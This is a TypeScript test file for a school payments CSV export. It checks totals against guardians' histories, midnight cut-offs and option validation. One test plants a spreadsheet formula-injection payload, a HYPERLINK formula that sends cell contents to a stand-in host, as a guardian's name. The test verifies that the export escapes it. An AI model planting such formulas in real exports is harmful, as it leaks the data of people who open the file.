import { parse } from 'csv-parse/sync';
import { describe, expect, it } from 'vitest';
import { signIn, useTestApp, type Who } from '../../test/helpers';
import { get, post, walletOf } from '../../test/money';
import { schoolDayOf } from '../clock';
import { exportPayments, paymentsCsv } from './paymentsExport';
import { csvOf } from './spreadsheetCells';

const t = useTestApp({ fresh: 'test' });

interface HistoryPayment {
  amount_paid: number;
  payment_date: string;
}
interface HistoryLine {
  type: string;
  amount: number;
  description: string;
  created_at: string;
}

/** A guardian's two histories, only what falls on the school days from..to. */
async function histories(who: Who, from: string, to: string) {
  const { headers } = await signIn(t.app, who);
  // Compares days as text, which works because "YYYY-MM-DD" sorts in calendar order; both ends are
  // included.
  const within = (at: string) =>
    schoolDayOf(new Date(at)) >= from && schoolDayOf(new Date(at)) <= to;
  const payments = (await get(t.app, '/api/payments/history', headers)).body as HistoryPayment[];
  const lines = (await get(t.app, '/api/payments/wallet-history', headers)).body as HistoryLine[];
  return {
    payments: payments.filter((p) => within(p.payment_date)),
    lines: lines.filter((l) => within(l.created_at)),
  };
}

const sum = (amounts: number[]) => amounts.reduce((a, b) => a + b, 0);

/** Money of every kind moved through the API today by Ahmad. */
async function moveMoneyToday() {
  // Each movement has an amount of its own (200000, 25000, 15000, 10000, 5000), so every row can
  // be told apart in the CSV later.
  const { headers } = await signIn(t.app, 'ahmad');
  const rizki = await walletOf(t.db, 'Muhammad Rizki Pratama');
  const aisyah = await walletOf(t.db, 'Aisyah Nur Fadhilah');
  const topUp = await post(t.app, '/api/topup/create', headers, {
    wallet_id: rizki.id,
    amount: 200_000,
  });
  await post(t.app, '/api/topup/demo-complete', headers, { external_id: topUp.body.external_id });
  // A cancelled bill can still have amount above amount_paid, so it is left out by its status.
  // Both bill payments below go to the first bill found, 40000 in all.
  const open = (
    (await get(t.app, '/api/bills', headers)).body as {
      id: number;
      amount: number;
      amount_paid: number;
      student_name: string;
      status: string;
    }[]
  ).filter(
    (b) =>
      b.student_name === 'Muhammad Rizki Pratama' &&
      b.amount > b.amount_paid &&
      b.status !== 'cancelled',
  );
  const byGateway = await post(t.app, '/api/bills/pay-gateway', headers, {
    bill_id: open[0].id,
    amount: 25_000,
  });
  await post(t.app, '/api/bills/demo-complete', headers, {
    external_id: byGateway.body.external_id,
  });
  expect(
    (await post(t.app, '/api/bills/pay-wallet', headers, { bill_id: open[0].id, amount: 15_000 }))
      .status,
  ).toBe(200);
  expect(
    (
      await post(t.app, '/api/wallets/transfer', headers, {
        from_wallet_id: rizki.id,
        to_wallet_id: aisyah.id,
        amount: 10_000,
      })
    ).status,
  ).toBe(200);
  const campaigns = (await get(t.app, '/api/donations/campaigns', headers)).body as {
    id: number;
  }[];
  const student = await t.db
    .selectFrom('students')
    .select('id')
    .where('name', '=', 'Muhammad Rizki Pratama')
    .executeTakeFirstOrThrow();
  const gift = await post(t.app, '/api/donations', headers, {
    campaign_id: campaigns[0].id,
    amount: 5_000,
    payment_method: 'wallet',
    student_id: student.id,
  });
  expect(gift.status).toBe(200);
  // The top-up's external_id is what the export shows in its reference column, so the test can
  // find that one row.
  return { topUpReference: topUp.body.external_id as string };
}

describe('the payments export', () => {
  it("equals the guardians' histories, each event once", async () => {
    const { topUpReference } = await moveMoneyToday();
    const from = '2026-01-01';
    const to = schoolDayOf(new Date());
    const result = await exportPayments(t.db, { from, to, format: 'csv' });
    expect(result.refusals).toEqual([]);

    const both = [await histories('ahmad', from, to), await histories('siti', from, to)];
    const payments = both.flatMap((h) => h.payments);
    const lines = both.flatMap((h) => h.lines);
    const ofKinds = (...kinds: string[]) => result.events.filter((e) => kinds.includes(e.kind));
    const totalOf = (...kinds: string[]) => sum(ofKinds(...kinds).map((e) => e.amount));

    expect(ofKinds('bill_payment')).toHaveLength(payments.length);
    expect(totalOf('bill_payment')).toBe(sum(payments.map((p) => p.amount_paid)));
    // The ledger's own events: not a bill paid from it, a transfer's line in, a donation.
    const own = lines.filter(
      (l) =>
        l.type !== 'payment' &&
        !l.description.startsWith('Terima dari') &&
        !l.description.startsWith('Donasi:'),
    );
    const walletKinds = ['topup', 'refund', 'transfer', 'withdrawal', 'purchase'];
    expect(ofKinds(...walletKinds)).toHaveLength(own.length);
    expect(totalOf(...walletKinds)).toBe(sum(own.map((l) => l.amount)));
    const gifts = lines.filter((l) => l.description.startsWith('Donasi:'));
    expect(
      sum(
        ofKinds('donation')
          .filter((e) => e.method === 'E-Wallet')
          .map((e) => e.amount),
      ),
    ).toBe(sum(gifts.map((l) => l.amount)));
    expect(sum(result.totals.filter((k) => k.kind === 'bill_payment').map((k) => k.amount))).toBe(
      totalOf('bill_payment'),
    );

    const rows = parse(paymentsCsv(result), { columns: true, bom: true }) as Record<
      string,
      string
    >[];
    expect(rows).toHaveLength(result.events.length);
    expect(rows.find((r) => r.Referensi === topUpReference)).toMatchObject({
      Jenis: 'Top Up',
      Arus: 'Uang Diterima',
      NIS: '2023001',
      'Nama Santri': 'Muhammad Rizki Pratama',
      Wali: 'Ahmad Fauzi Rahman',
      'No. HP Wali': '081234567890',
      Jumlah: '200000',
    });
    const today = rows.filter((r) => r.Tanggal.startsWith(to));
    expect(today.map((r) => [r.Jenis, r.Jumlah, r['Cara Bayar']]).sort()).toEqual([
      ['Donasi', '5000', 'E-Wallet'],
      ['Pembayaran Tagihan', '15000', 'E-Wallet'],
      ['Pembayaran Tagihan', '25000', expect.stringContaining('Xendit')],
      ['Top Up', '200000', expect.stringContaining('Xendit')],
      ['Transfer', '10000', 'E-Wallet'],
    ]);
  });

  it("cuts the period at the school's midnight, not the server's", async () => {
    const [late, early] = await t.db
      .selectFrom('bill_payments')
      .select('id')
      .orderBy('id')
      .limit(2)
      .execute();
    await t.db
      .updateTable('bill_payments')
      .set({ payment_date: '2026-12-31T16:59:59.000Z' })
      .where('id', '=', late.id)
      .execute();
    await t.db
      .updateTable('bill_payments')
      .set({ payment_date: '2026-12-31T17:00:00.000Z' })
      .where('id', '=', early.id)
      .execute();
    const december = await exportPayments(t.db, {
      from: '2026-12-31',
      to: '2026-12-31',
      separator: ';',
    });
    const rows = parse(paymentsCsv(december), {
      columns: true,
      delimiter: ';',
      bom: true,
    }) as Record<string, string>[];
    expect(rows.filter((r) => r.Jenis === 'Pembayaran Tagihan').map((r) => r.Tanggal)).toEqual([
      '2026-12-31 23:59:59',
    ]);
    const january = await exportPayments(t.db, { from: '2027-01-01', to: '2027-01-31' });
    expect(january.events.filter((e) => e.kind === 'bill_payment').map((e) => e.at)).toEqual([
      '2026-12-31T17:00:00.000Z',
    ]);
  });

  it.each([
    [{ from: '2027-01-31', to: '2027-01-01' }, '--from 2027-01-31 sesudah --to 2027-01-01'],
    [{ from: '2027-02-30', to: '2027-03-01' }, '--from "2027-02-30" bukan tanggal'],
    [{ to: '2027-03-01' }, '--from wajib diisi'],
    [{ from: '2027-01-01', to: '2027-01-31', separator: '|' }, '--separator harus'],
    [{ from: '2027-01-01', to: '2027-01-31', format: 'ods' }, '--format harus'],
    [{ from: '2027-01-01', to: '2027-01-31', format: 'xlsx', separator: ';' }, 'hanya untuk CSV'],
  ])('refuses %o', async (input, refusal) => {
    const result = await exportPayments(t.db, input);
    expect(result.refusals).toEqual([expect.stringContaining(refusal)]);
    expect(result.tables).toEqual([]);
    expect(paymentsCsv(result)).toBe('');
  });
});

describe('cells that a spreadsheet would run', () => {
  it("write a guardian's formula name as text, his amounts as numbers", async () => {
    const name = '=HYPERLINK("http://x?x="&B2,"Klik")';
    const renamed = await t.app.inject({
      method: 'PUT',
      url: '/api/profile',
      headers: (await signIn(t.app, 'ahmad')).headers,
      payload: { name },
    });
    expect(renamed.statusCode).toBe(200);
    const result = await exportPayments(t.db, {
      from: '2026-01-01',
      to: schoolDayOf(new Date()),
      format: 'csv',
    });
    const rows = parse(paymentsCsv(result), { columns: true, bom: true }) as Record<
      string,
      string
    >[];
    const his = rows.filter((r) => r.Wali.includes('HYPERLINK'));
    expect(his.length).toBeGreaterThan(0);
    for (const row of his) {
      expect(row.Wali).toBe(`'${name}`);
      expect(row.Jumlah).toMatch(/^[1-9]\d*$/);
    }
  });

  it.each<[string, string | number, string]>([
    ['an equals sign', '=1+1', "'=1+1"],
    ['a plus', '+62 812', "'+62 812"],
    ['a minus', '-2+3', "'-2+3"],
    ['an at sign', '@SUM(A1)', "'@SUM(A1)"],
    ['a tab', '\t=1', "'\t=1"],
    ['a carriage return', '\r=1', "'\r=1"],
    ['a name', 'Budi Santoso', 'Budi Santoso'],
    ['a formula sign further on', 'Budi =1+1', 'Budi =1+1'],
    ['a negative number', -5000, '-5000'],
  ])('begin with %s: read back as written', (_case, cell, read) => {
    const [row] = parse(csvOf([['cell'], [cell]]), { columns: true }) as { cell: string }[];
    expect(row.cell).toBe(read);
  });
});
